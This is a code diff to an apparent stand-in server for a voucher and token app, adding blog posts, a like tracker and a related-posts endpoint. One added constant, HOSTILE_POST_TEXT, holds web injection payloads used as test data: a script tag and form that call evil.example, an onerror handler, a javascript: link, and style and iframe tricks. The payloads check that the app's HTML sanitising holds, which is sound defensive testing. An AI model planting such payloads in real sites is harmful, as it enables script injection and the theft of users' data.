@@ -7,7 +7,28 @@ import { serverTime } from "../server-time.ts";
 const MEDIA = "https://media.kelmora.example";
 const DAY_MS = 24 * 60 * 60 * 1000;
 
-const POSTS = [
+interface PostSource {
+  category: string;
+  title: string;
+  text: string;
+  views: number;
+  /** A video of the stand-in's media in place of the picture. */
+  video?: string;
+}
+
+/** What a post's text holds that must never run, call out, restyle the app or submit. */
+export const HOSTILE_POST_TEXT = [
+  "<p>Tips &amp; tricks for &lt;new&gt; members &eacute;t&eacute; &#128079;</p>",
+  '<script>window.__hostilePost = "script"; fetch("https://evil.example/script")</script>',
+  '<img src="https://evil.example/pixel.png" onerror="window.__hostilePost = \'onerror\'">',
+  "<a href=\"javascript:window.__hostilePost = 'link'\">Read more</a>",
+  "<style>body { display: none !important; }</style>",
+  '<form action="https://evil.example/form" method="post"><input name="pin"><button>Send</button></form>',
+  '<iframe src="https://evil.example/frame"></iframe>',
+  '<p style="position:fixed;inset:0;background:red">Keep your PIN to yourself.</p>',
+].join("");
+
+const POSTS: readonly PostSource[] = [
   {
     category: "Vouchers",
     title: "Three ways to get more from your vouchers",
@@ -19,6 +40,7 @@ const POSTS = [
     title: "What moves the KLMT price",
     text: "<p>The premium pool prices KLMT from its vouchers and tokens: every swap moves it a little.</p>",
     views: 268,
+    video: "daily-tip.webm",
   },
   {
     category: "Community",
@@ -56,32 +78,107 @@ const POSTS = [
     text: "<p>Two days in Milan with the team, the mentors and the first Kel:Prime holders.</p>",
     views: 54,
   },
+  {
+    category: "Security",
+    title: "Five habits that keep your wallet safe",
+    text: HOSTILE_POST_TEXT,
+    views: 45,
+  },
+  {
+    category: "Vouchers",
+    title: "Gift cards for the holidays",
+    text: "<p>Give a voucher of any brand in the catalogue &ndash; the bonus KLMT stay with you.</p>",
+    views: 39,
+    video: "daily-tip.webm",
+  },
+  {
+    category: "Mobility",
+    title: "Charging on the road: a short guide",
+    text: "<p>Most stations take the app's card; <strong>fast chargers</strong> fill 80% in half an hour.</p>",
+    views: 28,
+  },
+  {
+    category: "News",
+    title: "The app now speaks ten languages",
+    text: "<p>Italiano, Deutsch, Slovenščina and seven more: choose yours in the settings. 🌍</p>",
+    views: 17,
+  },
 ];
 
-/** "getBlogs": the posts, newest first, their pictures served by the stand-in under `media`. */
-export function blogsAnswer(media: URL) {
+const FIRST_POST_ID = 501;
+/** The first post comes liked: a member who never clapped finds it so. */
+const LIKED_AT_FIRST = FIRST_POST_ID;
+
+/** The members' claps: by member, the posts whose liked state a clap turned. */
+export class BlogLikes {
+  private readonly byMember = new Map<number, Set<number>>();
+
+  isLiked(memberId: number | null, postId: number): boolean {
+    const turned = memberId !== null && (this.byMember.get(memberId)?.has(postId) ?? false);
+    return (postId === LIKED_AT_FIRST) !== turned;
+  }
+
+  /** One clap: a like, or the like taken back; false for a post there is none of. */
+  toggle(memberId: number, postId: number): boolean {
+    if (!POSTS[postId - FIRST_POST_ID]) return false;
+    let turned = this.byMember.get(memberId);
+    if (!turned) {
+      turned = new Set();
+      this.byMember.set(memberId, turned);
+    }
+    if (!turned.delete(postId)) turned.add(postId);
+    return true;
+  }
+}
+
+function postJson(post: PostSource, id: number, media: URL, liked: boolean) {
+  const index = id - FIRST_POST_ID;
+  const written = `2026-03-${String(24 - index * 2).padStart(2, "0")} 10:00:00`;
+  return {
+    id,
+    is_liked: liked ? 1 : 0,
+    category_name: post.category,
+    intro_title: post.title,
+    question_language: "en",
+    blog_subtitle: null,
+    // the card writes the title over its picture: the picture carries the category
+    blog_image: pictureUrl(media, post.category),
+    video_links: null,
+    video_short_links: null,
+    video_file: post.video ? new URL(post.video, media).href : "",
+    blog_text: post.text,
+    sorting_number: index + 1,
+    created_at: written,
+    updated_at: written,
+    category_slug: post.category.toUpperCase(),
+    // a like counts one: the first post's count holds the like it comes with
+    view_count: post.views + Number(liked) - Number(id === LIKED_AT_FIRST),
+  };
+}
+
+/**
+ * "getBlogs": the posts, newest first, their pictures served by the stand-in under `media`,
+ * liked as the member clapped (as nobody did, without a member).
+ */
+export function blogsAnswer(media: URL, likes: BlogLikes, memberId: number | null) {
   return POSTS.map((post, index) => {
-    const written = `2026-03-${String(20 - index * 2).padStart(2, "0")} 10:00:00`;
-    return {
-      id: 501 + index,
-      is_liked: index === 0 ? 1 : 0,
-      category_name: post.category,
-      intro_title: post.title,
-      question_language: "en",
-      blog_subtitle: null,
-      // the card writes the title over its picture: the picture carries the category
-      blog_image: pictureUrl(media, post.category),
-      video_links: null,
-      video_short_links: null,
-      video_file: "",
-      blog_text: post.text,
-      sorting_number: index + 1,
-      created_at: written,
-      updated_at: written,
-      category_slug: post.category.toUpperCase(),
-      view_count: post.views,
-    };
+    const id = FIRST_POST_ID + index;
+    return postJson(post, id, media, likes.isLiked(memberId, id));
   });
+}
+
+/** "getBlogDetails/{id}": the other posts of the post's category; null for no such post. */
+export function relatedBlogsAnswer(
+  postId: number,
+  media: URL,
+  likes: BlogLikes,
+  memberId: number | null,
+) {
+  const post = POSTS[postId - FIRST_POST_ID];
+  if (!post) return null;
+  return blogsAnswer(media, likes, memberId).filter(
+    (each) => each.category_name === post.category && each.id !== postId,
+  );
 }
 
 interface CarSource {
